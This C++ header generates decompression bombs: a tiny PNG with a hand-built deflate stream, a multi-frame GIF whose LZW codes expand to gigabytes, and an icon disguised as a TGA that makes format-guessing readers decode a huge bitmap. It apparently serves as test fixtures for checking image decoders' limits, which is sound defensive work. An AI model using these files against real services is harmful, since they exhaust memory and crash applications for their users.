#pragma once
// Decompression bombs. A valid grey PNG of width x height black pixels whose data is one deflate block of
// fixed codes (a zero, then copies of 258 bytes at distance 1), about 1/1300 of the picture's size. Made
// bit by bit in milliseconds; a compressor would take seconds over the hundreds of megabytes.
#include <zlib.h>

#include <algorithm>
#include <cstdint>
#include <fstream>
#include <string>

namespace picturebomb {

class Bits {
public:
    // `count` bits of value, least significant first, as deflate's header fields and extra bits go.
    void put(uint32_t value, int count) {
        for (int i = 0; i < count; ++i)
            bit((value >> i) & 1u);
    }
    // A Huffman code, most significant bit first.
    void code(uint32_t value, int count) {
        for (int i = count - 1; i >= 0; --i)
            bit((value >> i) & 1u);
    }
    std::string finish() {
        if (m_used) m_bytes += char(m_current);
        m_current = m_used = 0;
        return m_bytes;
    }

private:
    void bit(uint32_t b) {
        m_current |= b << m_used;
        if (++m_used == 8) {
            m_bytes += char(m_current);
            m_current = m_used = 0;
        }
    }
    std::string m_bytes;
    uint32_t m_current = 0;
    int m_used = 0;
};

inline std::string be32(uint32_t v) {
    return std::string{char(v >> 24), char(v >> 16), char(v >> 8), char(v)};
}

inline std::string chunk(const std::string& type, const std::string& data) {
    const std::string body = type + data;
    const uLong crc = crc32(0, reinterpret_cast<const Bytef*>(body.data()), uInt(body.size()));
    return be32(uint32_t(data.size())) + body + be32(uint32_t(crc));
}

inline std::string png(uint32_t width, uint32_t height) {
    // Every row is a filter byte of 0 and width zero samples.
    const uint64_t zeros = uint64_t(height) * (uint64_t(width) + 1);
    Bits bits;
    bits.put(1, 1);     // the last block
    bits.put(1, 2);     // of fixed codes
    bits.code(0x30, 8); // the literal 0
    uint64_t left = zeros - 1;
    for (; left >= 258; left -= 258) {
        bits.code(0xC5, 8); // length 258
        bits.code(0, 5);    // distance 1
    }
    for (; left > 0; --left)
        bits.code(0x30, 8);
    bits.code(0, 7); // end of block
    const uint32_t adler = uint32_t(zeros % 65521u) << 16 | 1u;
    const std::string stream = std::string("\x78\x01", 2) + bits.finish() + be32(adler);
    std::string ihdr = be32(width) + be32(height);
    ihdr += std::string("\x08\x00\x00\x00\x00", 5);
    return std::string("\x89PNG\r\n\x1a\n", 8) + chunk("IHDR", ihdr) + chunk("IDAT", stream) +
           chunk("IEND", "");
}

inline std::string le16(uint32_t v) {
    return std::string{char(v), char(v >> 8)};
}

// A GIF of `frames` frames of width x height black pixels, each frame LZW codes for ever longer runs of
// zeros, about 1/1500 of the frame's pixels: a few hundred kilobytes that decode to gigabytes.
inline std::string gif(uint32_t width, uint32_t height, uint32_t frames) {
    std::string file = "GIF89a" + le16(width) + le16(height) + std::string("\x80\x00\x00", 3);
    file += std::string("\x00\x00\x00\xff\xff\xff", 6); // two colours
    const uint32_t clear = 4, end = 5, first = 6;
    for (uint32_t f = 0; f < frames; ++f) {
        file += ',' + le16(0) + le16(0) + le16(width) + le16(height) + '\0';
        file += '\x02'; // the smallest code size: four colours
        // The decoder's table as it reads the codes: entry first + k is a run of k + 2 zeros.
        Bits bits;
        uint32_t size = 3, next = first, run = 1;
        bool fresh = true;
        auto emit = [&](uint32_t code) {
            bits.put(code, int(size));
            if (code == clear) {
                size = 3, next = first, run = 1, fresh = true;
                return;
            }
            if (!fresh && next < 4096 && ++next == (1u << size) && size < 12) ++size;
            fresh = false;
        };
        emit(clear);
        for (uint64_t left = uint64_t(width) * height; left > 0;) {
            if (next >= 4094) emit(clear);
            const uint64_t take = std::min<uint64_t>(run, left);
            emit(take == 1 ? 0 : first + uint32_t(take) - 2);
            left -= take;
            ++run;
        }
        emit(end);
        const std::string data = bits.finish();
        for (size_t at = 0; at < data.size(); at += 255) {
            const size_t n = std::min<size_t>(255, data.size() - at);
            file += char(n) + data.substr(at, n);
        }
        file += '\0';
    }
    return file + ';';
}

inline std::string le32(uint32_t v) {
    return le16(v) + le16(v >> 16);
}

// An icon whose directory also reads as the header of a 32 x 16 TGA, holding a bitmap that claims
// width x height pixels: a reader that lets the toolkit guess the format decodes it as an icon of that size.
inline std::string disguisedIcon(uint32_t width, uint32_t height) {
    const std::string directory = le16(0) + le16(1) + le16(1);
    // 0 x 0 pixels, no palette, one plane, 32 bits (the TGA's width); a size whose bytes are the TGA's
    // height and depth; the bitmap right after the entry.
    const std::string entry = std::string(4, '\0') + le16(1) + le16(32) + le32(0x00080010) + le32(22);
    const std::string bitmap = le32(40) + le32(width) + le32(2 * height) + le16(1) + le16(1) + le32(0) +
                               le32(0) + le32(0) + le32(0) + le32(2) + le32(0) + le32(0) + le32(0x00ffffff);
    return directory + entry + bitmap + std::string(4096, '\0');
}

inline void write(const std::string& path, uint32_t width, uint32_t height) {
    std::ofstream(path, std::ios::binary) << png(width, height);
}

inline void writeIcon(const std::string& path, uint32_t width, uint32_t height) {
    std::ofstream(path, std::ios::binary) << disguisedIcon(width, height);
}

inline void writeGif(const std::string& path, uint32_t width, uint32_t height, uint32_t frames) {
    std::ofstream(path, std::ios::binary) << gif(width, height, frames);
}

} // namespace picturebomb
